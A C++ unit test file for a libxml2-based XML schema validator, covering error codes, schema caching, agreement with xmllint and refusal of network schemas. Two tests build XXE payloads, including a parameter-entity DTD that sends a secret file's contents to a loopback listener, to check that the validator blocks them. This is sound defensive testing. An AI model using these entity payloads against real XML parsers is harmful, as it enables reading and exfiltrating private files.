// test-peers: libxml2
#include "NotRegularFiles.h"
#include "PeerCheck.h"
#include "ScopedEnv.h"
#include "TempTree.h"
#include "XmlGlobals.h"
#include "XmlValidation.h"

#include <gtest/gtest.h>
#include <libxml/parser.h>
#include <libxml/tree.h>

#if !defined(_WIN32)
#include <sys/wait.h>
#endif
#if defined(__linux__)
#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/inotify.h>
#include <sys/socket.h>
#include <unistd.h>
#endif

#include <array>
#include <atomic>
#include <mutex>
#include <thread>
#include <vector>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <regex>
#include <string>

namespace
{

// Schema shared by the document cases and the ValidateXmlDoc test. A project root needs a version
// attribute, then a string name, then a positive integer rate, then any number of track elements.
// Each track needs an int id and may have a double gain.
const char kSchema[] = R"(<?xml version="1.0"?>
<xs:schema xmlns:xs="http://www.w3.org/2001/XMLSchema">
  <xs:element name="project">
    <xs:complexType>
      <xs:sequence>
        <xs:element name="name" type="xs:string"/>
        <xs:element name="rate" type="xs:positiveInteger"/>
        <xs:element name="track" minOccurs="0" maxOccurs="unbounded">
          <xs:complexType>
            <xs:attribute name="id" type="xs:int" use="required"/>
            <xs:attribute name="gain" type="xs:double"/>
          </xs:complexType>
        </xs:element>
      </xs:sequence>
      <xs:attribute name="version" type="xs:string" use="required"/>
    </xs:complexType>
  </xs:element>
</xs:schema>
)";

// One document case: the text to validate and what ValidateXmlFile must report for it.
struct DocCase
{
    const char* what;
    const char* xml;
    // 5 is a document that is missing or not well-formed; the cases below also use 7, a schema
    // validity error.
    int code; // 0: valid
    // Only checked when code is 7; a value of 0 means it is not looked at.
    int line; // the line of the last validity error (code 7)
};

const DocCase kDocCases[] = {
    {"valid, no tracks", "<project version=\"1\"><name>n</name><rate>48000</rate></project>", 0, 0},
    {"valid with tracks",
     "<project version=\"2\">\n  <name>n</name>\n  <rate>44100</rate>\n  <track id=\"1\" gain=\"-3.5\"/>\n"
     "  <track id=\"2\"/>\n</project>\n",
     0, 0},
    {"missing attribute", "<project><name>n</name><rate>1</rate></project>", 7, 1},
    {"wrong element order", "<project version=\"1\">\n<rate>1</rate>\n<name>n</name>\n</project>", 7, 2},
    {"bad number", "<project version=\"1\">\n<name>n</name>\n<rate>-5</rate>\n</project>", 7, 3},
    {"bad attribute type",
     "<project version=\"1\"><name>n</name><rate>1</rate>\n\n<track id=\"x\"/></project>", 7, 3},
    {"unknown element", "<project version=\"1\"><name>n</name><rate>1</rate><extra/></project>", 7, 1},
    {"wrong root", "<other/>", 7, 1},
    {"not well-formed", "<project version=\"1\"><name>n</rate></project>", 5, 0},
    {"truncated", "<project version=\"1\"><name>", 5, 0},
    {"empty file", "", 5, 0},
};

// Runs xmllint and returns its exit status and what it wrote to standard error. xmllint is a
// peer of the Linux stage: a Windows build never runs it.
int RunXmllint(const std::string& schema, const std::string& doc, std::string* errors)
{
#if defined(_WIN32)
    (void)schema;
    (void)doc;
    (void)errors;
    return -1;
#else
    // --noout keeps xmllint from echoing the document, and 2>&1 sends its diagnostics into the
    // pipe. What is read back is therefore only the messages that the caller compares.
    const std::string command = "xmllint --noout --schema '" + schema + "' '" + doc + "' 2>&1";
    FILE* pipe = popen(command.c_str(), "r");
    if (!pipe)
        return -1;
    std::array<char, 4096> buffer{};
    size_t n = 0;
    // Reads in 4096-byte chunks until end of stream and appends each chunk to *errors, so errors
    // must not be null.
    while ((n = fread(buffer.data(), 1, buffer.size(), pipe)) > 0)
        errors->append(buffer.data(), n);
    const int status = pclose(pipe);
    // pclose gives a wait status, and only a normal exit yields an exit code. A run ended by a
    // signal gives -1, which matches none of the expected statuses.
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
#endif
}

bool HaveXmllint()
{
#if defined(_WIN32)
    return false;
#else
    // The result is true only when xmllint ran and exited with 0; its output is thrown away.
    return std::system("xmllint --version > /dev/null 2>&1") == 0;
#endif
}

// Each case is checked against ValidateXmlFile's own expectations first. When xmllint is present,
// the same schema and document files are then given to xmllint, and the two verdicts must agree.
TEST(XmlValidation, AgreesWithXmllint)
{
    const bool haveXmllint = HaveXmllint();
    TempTree dir;
    const std::string schema = dir.File("project.xsd", kSchema);
    int index = 0;
    for (const DocCase& c : kDocCases)
    {
        SCOPED_TRACE(c.what);
        // Each case gets its own file name (doc0.xml, doc1.xml, ...), so the paths compared with
        // info.file differ from case to case.
        const std::string doc = dir.File("doc" + std::to_string(index++) + ".xml", c.xml);
        ValidationErrorInfo info;
        const bool valid = ValidateXmlFile(doc, schema, info);
        EXPECT_EQ(valid, c.code == 0);
        EXPECT_EQ(info.code, c.code);
        if (c.code == 7)
        {
            EXPECT_EQ(info.line, c.line);
            EXPECT_FALSE(info.message.empty());
        }
        // The file field names the document only for code 5 and stays empty for validity errors
        // and for success.
        if (c.code == 5)
        {
            EXPECT_EQ(info.file, doc);
        }
        else
        {
            EXPECT_EQ(info.file, "");
        }
        if (!haveXmllint)
            continue;

        std::string errors;
        // Both tools read the very same files on disk, so a disagreement cannot come from
        // different inputs.
        const int status = RunXmllint(schema, doc, &errors);
        // xmllint: 0 valid, 1 not readable or not well-formed, 3 not valid.
        EXPECT_EQ(status, c.code == 0 ? 0 : c.code == 5 ? 1 : 3) << errors;

        if (c.code == 7)
        {
            // Our report names the line of the last validity error xmllint reports.
            const std::regex lineOfError(":([0-9]+): element [^\n]*Schemas validity error : ([^\n]*)");
            // Starts at -1 so that output with no matching line fails the comparison instead of
            // passing by chance.
            int lastLine = -1;
            std::string lastMessage;
            // Every match overwrites the previous one, so the loop ends with the last reported
            // error. A line of the form "doc.xml:2: element rate: Schemas validity error : text"
            // yields 2 and "text".
            for (std::sregex_iterator it(errors.begin(), errors.end(), lineOfError), end; it != end; ++it)
            {
                lastLine = std::stoi((*it)[1]);
                lastMessage = (*it)[2];
            }
            EXPECT_EQ(info.line, lastLine) << errors;
            EXPECT_EQ(info.message, lastMessage) << errors;
        }
    }
    // Our own results above were checked either way; only the comparison is missing.
    if (!haveXmllint)
        OMBASE_PEER_MISSING("xmllint is not installed");
}

// A broken-schema case. code is what the first ValidateXmlFile call must report: 1 where the file
// cannot be read or parsed, 3 where it parses but does not compile as a schema. xmllintStatus is
// xmllint's expected exit status.
struct SchemaCase
{
    const char* what;
    const char* schema; // nullptr: no file
    int code;
    int xmllintStatus;
};

TEST(XmlValidation, BadSchemasAgreeWithXmllint)
{
    const SchemaCase cases[] = {
        {"missing schema file", nullptr, 1, 5},
        {"schema not well-formed", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">", 1, 5},
        {"not a schema", "<html/>", 3, 5},
        {"element without name",
         "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"><xs:element/></xs:schema>", 3, 5},
        {"unknown type",
         "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"><xs:element name=\"a\" type=\"nope\"/>"
         "</xs:schema>",
         3, 5},
    };
    const bool haveXmllint = HaveXmllint();
    TempTree dir;
    // One trivial document serves every case, because validation must stop at the schema.
    const std::string doc = dir.File("doc.xml", "<a>1</a>");
    int index = 0;
    for (const SchemaCase& c : cases)
    {
        SCOPED_TRACE(c.what);
        // The path is built even when no file is written, so the missing-file case names a file
        // that does not exist.
        const std::string path = dir.Root() + "/schema" + std::to_string(index++) + ".xsd";
        // Strips the root and its slash, because File takes a name relative to the tree.
        if (c.schema)
            dir.File(path.substr(dir.Root().size() + 1), c.schema);
        ValidationErrorInfo info;
        EXPECT_FALSE(ValidateXmlFile(doc, path, info));
        EXPECT_EQ(info.code, c.code);
        EXPECT_FALSE(info.message.empty());
        // The reason is reported without a trailing newline.
        EXPECT_NE(info.message.back(), '\n');
        EXPECT_EQ(info.file, "");

        // A failed schema stays failed for the rest of the process, reported as code 3 with the
        // reason of the first failure.
        ValidationErrorInfo again;
        // The second call fails with code 3 even where the first reported 1. Its message is the
        // first call's message unchanged.
        EXPECT_FALSE(ValidateXmlFile(doc, path, again));
        EXPECT_EQ(again.code, 3);
        EXPECT_EQ(again.message, info.message);

        if (haveXmllint)
        {
            std::string errors;
            EXPECT_EQ(RunXmllint(path, doc, &errors), c.xmllintStatus) << errors;
        }
    }
    // Our own results above were checked either way; only the comparison is missing.
    if (!haveXmllint)
        OMBASE_PEER_MISSING("xmllint is not installed");
}

// Shows that compiled schemas are cached by the path string, for both successes and failures.
TEST(XmlValidation, SchemaIsReadOnceAndFailuresAreRemembered)
{
    TempTree dir;
    const std::string schema = dir.File("s.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                                                 "<xs:element name=\"a\" type=\"xs:int\"/></xs:schema>");
    const std::string good = dir.File("good.xml", "<a>5</a>");
    const std::string bad = dir.File("bad.xml", "<a>five</a>");

    ValidationErrorInfo info;
    EXPECT_TRUE(ValidateXmlFile(good, schema, info));
    // Replacing the schema on disk changes nothing: the compiled schema stays in the cache.
    dir.File("s.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                      "<xs:element name=\"b\" type=\"xs:string\"/></xs:schema>");
    EXPECT_TRUE(ValidateXmlFile(good, schema, info));
    // Even with the file gone, the cached compilation still validates.
    std::remove(schema.c_str());
    EXPECT_TRUE(ValidateXmlFile(good, schema, info));
    // "five" fails xs:int, which shows that the schema in use is still the first one (element a)
    // and not the replacement (element b).
    EXPECT_FALSE(ValidateXmlFile(bad, schema, info));
    EXPECT_EQ(info.code, 7);

    // The cache key is the exact path text: another spelling of the same file is read anew.
    const std::string broken =
        dir.File("broken.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                               "<xs:element name=\"a\" type=\"undefined\"/></xs:schema>");
    ValidationErrorInfo first;
    // The type "undefined" does not resolve, so compilation fails with code 3.
    EXPECT_FALSE(ValidateXmlFile(good, broken, first));
    EXPECT_EQ(first.code, 3);
    // Repairing the file does not help while the library stays loaded.
    dir.File("broken.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                           "<xs:element name=\"a\" type=\"xs:int\"/></xs:schema>");
    ValidationErrorInfo second;
    EXPECT_FALSE(ValidateXmlFile(good, broken, second));
    EXPECT_EQ(second.code, 3);
    ValidationErrorInfo otherSpelling;
    // "/./" spells the same file differently. It misses the cache, reads the repaired schema and
    // succeeds.
    EXPECT_TRUE(ValidateXmlFile(good, dir.Root() + "/./broken.xsd", otherSpelling));
}

// Pins down which fields of the result record each outcome writes.
TEST(XmlValidation, ResultRecordOnSuccessAndOnMissingFile)
{
    TempTree dir;
    const std::string schema = dir.File("s.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                                                 "<xs:element name=\"a\"/></xs:schema>");
    const std::string good = dir.File("good.xml", "<a/>");

    // Success leaves the record as the caller set it.
    ValidationErrorInfo info;
    // Arbitrary values; they show that a successful call writes none of these fields.
    info.code = 42;
    info.line = 9;
    info.message = "before";
    EXPECT_TRUE(ValidateXmlFile(good, schema, info));
    EXPECT_EQ(info.code, 42);
    EXPECT_EQ(info.line, 9);
    EXPECT_EQ(info.message, "before");

    // A missing document: code 5 and its path; the error position is not filled in.
    ValidationErrorInfo missing;
    missing.message = "before";
    const std::string path = dir.Root() + "/missing.xml";
    EXPECT_FALSE(ValidateXmlFile(path, schema, missing));
    EXPECT_EQ(missing.code, 5);
    EXPECT_EQ(missing.file, path);
    // The message is left as the caller set it, so only code and file describe a missing document.
    EXPECT_EQ(missing.message, "before");

    ValidationErrorInfo empty;
    // An empty path is treated like a missing document.
    EXPECT_FALSE(ValidateXmlFile("", schema, empty));
    EXPECT_EQ(empty.code, 5);
}

// A FIFO or a device is refused at once, as a missing file is: as the document, code 5 with its
// path; as the schema, code 1 with the reason given for a file that cannot be loaded.
TEST(XmlValidation, ItemsThatAreNoRegularFilesAreRefusedAsMissingFiles)
{
    // Unavailable returns a reason string where such items cannot be made here, and null
    // otherwise.
    if (const char* reason = NotRegularFiles::Unavailable())
        GTEST_SKIP() << reason;
    TempTree dir;
    const std::string schema = dir.File("s.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                                                 "<xs:element name=\"a\"/></xs:schema>");
    const std::string good = dir.File("good.xml", "<a/>");
    // Adds a missing file to the special items, so all of them must meet the same expectations as
    // a plain missing file.
    std::vector<NotRegularFiles::Item> items = NotRegularFiles::Make(dir, ".x");
    items.push_back({"a missing file", dir("missing.x")});
    for (const NotRegularFiles::Item& item : items)
    {
        SCOPED_TRACE(item.what);
        ValidationErrorInfo asDocument;
        // Promptly receives a description and the call; EXPECT_FALSE checks the boolean it hands
        // back.
        EXPECT_FALSE(NotRegularFiles::Promptly("ValidateXmlFile of " + item.what, [&]
                                               { return ValidateXmlFile(item.path, schema, asDocument); }));
        EXPECT_EQ(asDocument.code, 5);
        EXPECT_EQ(asDocument.file, item.path);

        ValidationErrorInfo asSchema;
        EXPECT_FALSE(NotRegularFiles::Promptly("ValidateXmlFile with the schema " + item.what,
                                               [&] { return ValidateXmlFile(good, item.path, asSchema); }));
        EXPECT_EQ(asSchema.code, 1);
        // The reason quotes the path exactly as passed, with no prefix added.
        EXPECT_EQ(asSchema.message, "failed to load external entity \"" + item.path + "\"");
    }
}

// ValidateXmlDoc works on a document the caller parsed and still owns; here that document is
// reused after a failure.
TEST(XmlValidation, ValidateXmlDocLeavesTheDocumentToTheCaller)
{
    TempTree dir;
    const std::string schema = dir.File("s.xsd", kSchema);
    const std::string text = "<project version=\"1\"><name>n</name><rate>0</rate></project>";
    // Parsed from memory with an empty URL and no options; rate 0 is not a positive integer.
    xmlDocPtr doc = xmlReadMemory(text.data(), static_cast<int>(text.size()), "", nullptr, 0);
    ASSERT_NE(doc, nullptr);

    ValidationErrorInfo info;
    EXPECT_FALSE(ValidateXmlDoc(doc, schema, info));
    EXPECT_EQ(info.code, 7);
    EXPECT_EQ(info.line, 1);
    EXPECT_NE(info.message.find(CString("rate")), std::string::npos) << info.message;

    // The document is intact: fix it and validate again.
    xmlNodePtr rate = xmlDocGetRootElement(doc)->children->next;
    ASSERT_STREQ(reinterpret_cast<const char*>(rate->name), "rate");
    // 8000 is a positive integer, so the same document now validates.
    xmlNodeSetContent(rate, reinterpret_cast<const xmlChar*>("8000"));
    ValidationErrorInfo fixed;
    EXPECT_TRUE(ValidateXmlDoc(doc, schema, fixed));
    EXPECT_EQ(fixed.code, 0);
    xmlFreeDoc(doc);

    ValidationErrorInfo none;
    // A null document is reported as a validity error (code 7), not as a missing file.
    EXPECT_FALSE(ValidateXmlDoc(nullptr, schema, none));
    EXPECT_EQ(none.code, 7);
}

TEST(XmlValidation, ErrorLinesBeyondSixteenBits)
{
    TempTree dir;
    const std::string schema =
        dir.File("s.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                          "<xs:element name=\"r\"><xs:complexType><xs:sequence>"
                          "<xs:element name=\"a\" type=\"xs:int\" maxOccurs=\"unbounded\"/>"
                          "</xs:sequence></xs:complexType></xs:element></xs:schema>");
    std::string text = "<r>\n";
    for (int line = 2; line < 70000; ++line)
        text += "<a>1</a>\n";
    text += "<a>x</a>\n</r>\n";
    const std::string doc = dir.File("long.xml", text);
    ValidationErrorInfo info;
    EXPECT_FALSE(ValidateXmlFile(doc, schema, info));
    EXPECT_EQ(info.code, 7);
    EXPECT_EQ(info.line, 70000);
}

TEST(XmlValidation, DocumentsNeverLoadExternalEntities)
{
    TempTree dir;
    const std::string secret = dir.File("secret.txt", "TOP-SECRET");
    const std::string schema = dir.File("s.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                                                 "<xs:element name=\"a\" type=\"xs:int\"/></xs:schema>");
    // Were the entity substituted the element would hold text that is no integer.
    const std::string doc =
        dir.File("doc.xml", "<!DOCTYPE a [<!ENTITY x SYSTEM \"" + secret + "\">]><a>&x;</a>");
    // Turns on entity substitution and external DTD loading as process-wide defaults, saving the
    // old values. This checks that the validator ignores these defaults. Both are restored right
    // after the call, so later tests see the old defaults.
    const int substitute = xmlSubstituteEntitiesDefault(1);
    const int loadDtd = xmlLoadExtDtdDefaultValue;
    xmlLoadExtDtdDefaultValue = XML_DETECT_IDS;
    ValidationErrorInfo info;
    ValidateXmlFile(doc, schema, info);
    xmlSubstituteEntitiesDefault(substitute);
    xmlLoadExtDtdDefaultValue = loadDtd;
    // Code 7 alone cannot tell the cases apart, since neither the substituted text nor a missing
    // one is an int. Only the message would show the file's contents.
    EXPECT_EQ(info.message.find(CString("TOP-SECRET")), std::string::npos) << info.message;
    EXPECT_EQ(info.code, 7);
}

// A TCP listener on the loopback interface that accepts every connection in a thread of its own
// and keeps what each one sent, so a test can tell whether anything was fetched from it. It
// listens until it is destroyed, and gives up by itself after a minute so that it cannot hang a
// run. Only Linux builds have one (Available() is false elsewhere).
class LoopbackListener
{
public:
    // The address has port 0, so the kernel picks a free port, which getsockname then reads back.
    // On any failure m_port stays 0: Available() is false and no thread starts.
    LoopbackListener()
    {
#if defined(__linux__)
        m_socket = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        if (m_socket < 0 || ::bind(m_socket, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
            ::listen(m_socket, 8) != 0 ||
            ::getsockname(m_socket, reinterpret_cast<sockaddr*>(&address), &length) != 0)
        {
            ADD_FAILURE() << "cannot listen on the loopback interface";
            return;
        }
        m_port = ntohs(address.sin_port);
        // Started last, once the socket and port are ready for Serve to use.
        m_thread = std::thread([this] { Serve(); });
#endif
    }
    // Serve checks m_stop between polls of 50 ms. Joining can still wait up to 500 ms more while a
    // client is being read.
    ~LoopbackListener()
    {
        m_stop = true;
        if (m_thread.joinable())
            m_thread.join();
#if defined(__linux__)
        if (m_socket >= 0)
            ::close(m_socket);
#endif
    }
    LoopbackListener(const LoopbackListener&) = delete;
    LoopbackListener& operator=(const LoopbackListener&) = delete;

    bool Available() const
    {
        return m_port != 0;
    }
    // A port to put in URLs; where there is no listener, one that nothing should listen on.
    int Port() const
    {
        // Port 1 keeps URLs well-formed when the listener could not be opened.
        return m_port != 0 ? m_port : 1;
    }
    // Returns a copy taken under the lock, because the serving thread may still be appending.
    std::vector<std::string> Requests() const
    {
        std::lock_guard<std::mutex> lock(m_lock);
        return m_requests;
    }

private:
#if defined(__linux__)
    void Serve()
    {
        // 1200 rounds of 50 ms polls make the one-minute limit. Time spent reading clients adds to
        // it.
        for (int rounds = 0; !m_stop && rounds < 1200; ++rounds)
        {
            pollfd waiting{m_socket, POLLIN, 0};
            if (::poll(&waiting, 1, 50) <= 0)
                continue;
            const int client = ::accept4(m_socket, nullptr, nullptr, SOCK_CLOEXEC);
            if (client < 0)
                continue;
            // Keep what arrives within a moment, then hang up: the client gets no answer. The
            // request is on record before the client can see the end of its call.
            std::string request;
            pollfd reading{client, POLLIN, 0};
            char buffer[1024];
            // Reads until the client has been silent for 500 ms, closes the connection, or a read
            // fails.
            while (::poll(&reading, 1, 500) > 0)
            {
                const ssize_t n = ::read(client, buffer, sizeof buffer);
                if (n <= 0)
                    break;
                request.append(buffer, static_cast<size_t>(n));
            }
            {
                std::lock_guard<std::mutex> lock(m_lock);
                // An empty request is stored as a placeholder text, so a bare connection still
                // shows up as an entry in Requests.
                m_requests.push_back(request.empty() ? "(connection without data)" : request);
            }
            ::close(client);
        }
    }
    int m_socket = -1;
#endif
    int m_port = 0;
    std::atomic<bool> m_stop{false};
    std::thread m_thread;
    mutable std::mutex m_lock;
    std::vector<std::string> m_requests;
};

// Counts the times a file is opened, from construction to the call of Opens(). Only Linux builds
// can watch (Available() is false elsewhere).
class OpenWatch
{
public:
    explicit OpenWatch(const std::string& path)
    {
#if defined(__linux__)
        // Non-blocking, so that Opens' read loop stops when the queue is empty instead of waiting
        // for further events.
        m_fd = ::inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
        if (m_fd < 0 || ::inotify_add_watch(m_fd, path.c_str(), IN_OPEN) < 0)
            ADD_FAILURE() << "cannot watch " << path;
#else
        (void)path;
#endif
    }
    ~OpenWatch()
    {
#if defined(__linux__)
        if (m_fd >= 0)
            ::close(m_fd);
#endif
    }
    OpenWatch(const OpenWatch&) = delete;
    OpenWatch& operator=(const OpenWatch&) = delete;

    bool Available() const
    {
        return m_fd >= 0;
    }
    // Reading removes the events from the queue. A later call therefore counts only the opens
    // since the previous call, and the loop in the include test relies on this once per case.
    int Opens() const
    {
        int opens = 0;
#if defined(__linux__)
        alignas(inotify_event) char buffer[4096];
        ssize_t n = 0;
        while ((n = ::read(m_fd, buffer, sizeof buffer)) > 0)
        {
            for (ssize_t at = 0; at < n;)
            {
                const auto* event = reinterpret_cast<const inotify_event*>(buffer + at);
                if (event->mask & IN_OPEN)
                    ++opens;
                // inotify events vary in length: a fixed header followed by len bytes of name.
                // Stepping by both reaches the next event in the buffer.
                at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
            }
        }
#endif
        return opens;
    }

private:
    int m_fd = -1;
};

// libxml2 fetches http: URLs through the proxy named in the environment; without one a request
// goes where the URL says, so that the listener is the one that would hear it.
struct NoProxy
{
    // Both lower-case and upper-case spellings are covered for the http and ftp variables.
    ScopedEnv http{"http_proxy", nullptr};
    ScopedEnv httpUpper{"HTTP_PROXY", nullptr};
    ScopedEnv ftp{"ftp_proxy", nullptr};
    ScopedEnv ftpUpper{"FTP_PROXY", nullptr};
};

// Namespace declaration spliced into each generated schema root, so that xs: prefixes resolve.
const char kXs[] = "xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"";

// The file: URL of an absolute path ("/tmp/a" or "C:/a").
std::string FileUrl(const std::string& path)
{
    return (path[0] == '/' ? "file://" : "file:///") + path;
}

TEST(XmlValidation, IncludedSchemasNeitherReadFilesNorReachTheNetworkThroughEntities)
{
    NoProxy noProxy;
    LoopbackListener listener;
    TempTree dir;
    const std::string secret = dir.File("secret.txt", "TOPSECRET");
    // The watch starts before any schema is read, so every open of the secret during validation is
    // counted.
    OpenWatch secretOpens(secret);
    // Declarations that read the secret file into the URL of another entity and fetch that.
    const std::string exfiltrate = dir.File(
        "exfiltrate.dtd", "<!ENTITY % secret SYSTEM \"" + FileUrl(secret) +
                              "\">\n<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:" +
                              std::to_string(listener.Port()) + "/?d=%secret;'>\">\n%wrap;\n%send;\n");
    struct Case
    {
        const char* what;
        std::string doctype; // of the included schema
        std::string inType;  // content of its type's annotation
    };
    // The first case reaches the file through a parameter entity in an external DTD. The second
    // reaches it through a general entity used in the included schema's annotation.
    const Case cases[] = {
        {"external parameter entity in the internal subset",
         "<!DOCTYPE xs:schema [<!ENTITY % dtd SYSTEM \"" + exfiltrate + "\"> %dtd;]>", ""},
        {"external general entity", "<!DOCTYPE xs:schema [<!ENTITY e SYSTEM \"" + FileUrl(secret) + "\">]>",
         "<xs:annotation><xs:documentation>&e;</xs:documentation></xs:annotation>"},
    };
    const std::string doc = dir.File("doc.xml", "<a>5</a>");
    int index = 0;
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.what);
        const std::string folder = "case" + std::to_string(index++) + "/";
        // Each case has its own folder, so each main.xsd path is new to the schema cache and gets
        // compiled afresh.
        dir.File(folder + "part.xsd", "<?xml version=\"1.0\"?>\n" + c.doctype + "\n<xs:schema " + kXs +
                                          "><xs:simpleType name=\"t\">" + c.inType +
                                          "<xs:restriction base=\"xs:int\"/></xs:simpleType></xs:schema>\n");
        const std::string schema =
            dir.File(folder + "main.xsd", std::string("<xs:schema ") + kXs +
                                              "><xs:include schemaLocation=\"part.xsd\"/>"
                                              "<xs:element name=\"a\" type=\"t\"/></xs:schema>");
        ValidationErrorInfo info;
        const bool valid = ValidateXmlFile(doc, schema, info);

        // Zero opens and no requests must hold even where the watchers could not be set up; the
        // checks below then pass trivially.
        EXPECT_EQ(secretOpens.Opens(), 0);
        EXPECT_EQ(listener.Requests(), std::vector<std::string>());
        // The schema is read without what was refused, which it does not need.
        EXPECT_TRUE(valid) << info.code << " " << info.message;
    }
    // The skip comes after every check, so the validation results were still tested.
    if (!listener.Available() || !secretOpens.Available())
        GTEST_SKIP() << "no inotify or loopback listener here: only the results were checked";
}

TEST(XmlValidation, SchemasFromTheNetworkAreRefused)
{
    NoProxy noProxy;
    LoopbackListener listener;
    TempTree dir;
    // Falls back to port 1 when no listener exists, so the URLs stay well-formed.
    const std::string server = "127.0.0.1:" + std::to_string(listener.Port());
    struct Case
    {
        const char* what;
        std::string url;
        std::string directive; // with the url inserted
        const char* type;      // of the element, from the schema the directive names
    };
    const std::string http = "http://" + server + "/part.xsd";
    const std::string ftp = "ftp://" + server + "/part.xsd";
    const std::string other = "http://" + server + "/other.xsd";
    // The import case uses its own namespace and file name, so its element type is o:t from urn:o.
    const Case cases[] = {
        {"http include", http, "<xs:include schemaLocation=\"" + http + "\"/>", "t"},
        {"ftp include", ftp, "<xs:include schemaLocation=\"" + ftp + "\"/>", "t"},
        {"http import", other, "<xs:import namespace=\"urn:o\" schemaLocation=\"" + other + "\"/>", "o:t"},
        {"http redefine", http, "<xs:redefine schemaLocation=\"" + http + "\"/>", "t"},
    };
    const std::string doc = dir.File("doc.xml", "<a>5</a>");
    int index = 0;
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.what);
        const std::string schema =
            dir.File("main" + std::to_string(index++) + ".xsd",
                     std::string("<xs:schema ") + kXs + " xmlns:o=\"urn:o\">" + c.directive +
                         "<xs:element name=\"a\" type=\"" + c.type + "\"/></xs:schema>");
        ValidationErrorInfo info;
        EXPECT_FALSE(ValidateXmlFile(doc, schema, info));
        EXPECT_EQ(info.code, 3);
        // Refusal is a schema compile failure (code 3) naming the exact URL.
        EXPECT_EQ(info.message, "refused to load \"" + c.url + "\": only local files are read");
    }
    // Checked after all cases: the refusals must happen before any connection is attempted.
    EXPECT_EQ(listener.Requests(), std::vector<std::string>());
    if (!listener.Available())
        GTEST_SKIP() << "no loopback listener here: only the results were checked";
}

TEST(XmlValidation, SchemasSplitOverLocalFilesValidate)
{
    TempTree dir;
    const std::string part =
        dir.File("part.xsd", std::string("<xs:schema ") + kXs +
                                 "><xs:simpleType name=\"t\"><xs:restriction base=\"xs:int\"/>"
                                 "</xs:simpleType></xs:schema>");
    // A copy of the same part in a subfolder, for resolving a relative path with a directory.
    dir.File("sub/part.xsd", TempTree::Read(part));
    dir.File("other.xsd", std::string("<xs:schema ") + kXs +
                              " targetNamespace=\"urn:o\"><xs:simpleType name=\"t\">"
                              "<xs:restriction base=\"xs:int\"/></xs:simpleType></xs:schema>");
    struct Case
    {
        const char* what;
        std::string directive;
        const char* type;
    };
    const Case cases[] = {
        {"include beside", "<xs:include schemaLocation=\"part.xsd\"/>", "t"},
        {"include in a subfolder", "<xs:include schemaLocation=\"sub/part.xsd\"/>", "t"},
        {"include by file: URL", "<xs:include schemaLocation=\"" + FileUrl(part) + "\"/>", "t"},
        {"import beside", "<xs:import namespace=\"urn:o\" schemaLocation=\"other.xsd\"/>", "o:t"},
        {"redefine beside", "<xs:redefine schemaLocation=\"part.xsd\"/>", "t"},
    };
    const std::string good = dir.File("good.xml", "<a>5</a>");
    const std::string bad = dir.File("bad.xml", "<a>five</a>");
    int index = 0;
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.what);
        // A distinct main file per case keeps the path-keyed cache from returning an earlier
        // compilation.
        const std::string schema =
            dir.File("main" + std::to_string(index++) + ".xsd",
                     std::string("<xs:schema ") + kXs + " xmlns:o=\"urn:o\">" + c.directive +
                         "<xs:element name=\"a\" type=\"" + c.type + "\"/></xs:schema>");
        ValidationErrorInfo info;
        EXPECT_TRUE(ValidateXmlFile(good, schema, info)) << info.code << " " << info.message;
        EXPECT_EQ(info.code, 0);
        // The same record is reused; the failure overwrites the code left from the success.
        EXPECT_FALSE(ValidateXmlFile(bad, schema, info));
        EXPECT_EQ(info.code, 7);
    }
}

} // namespace
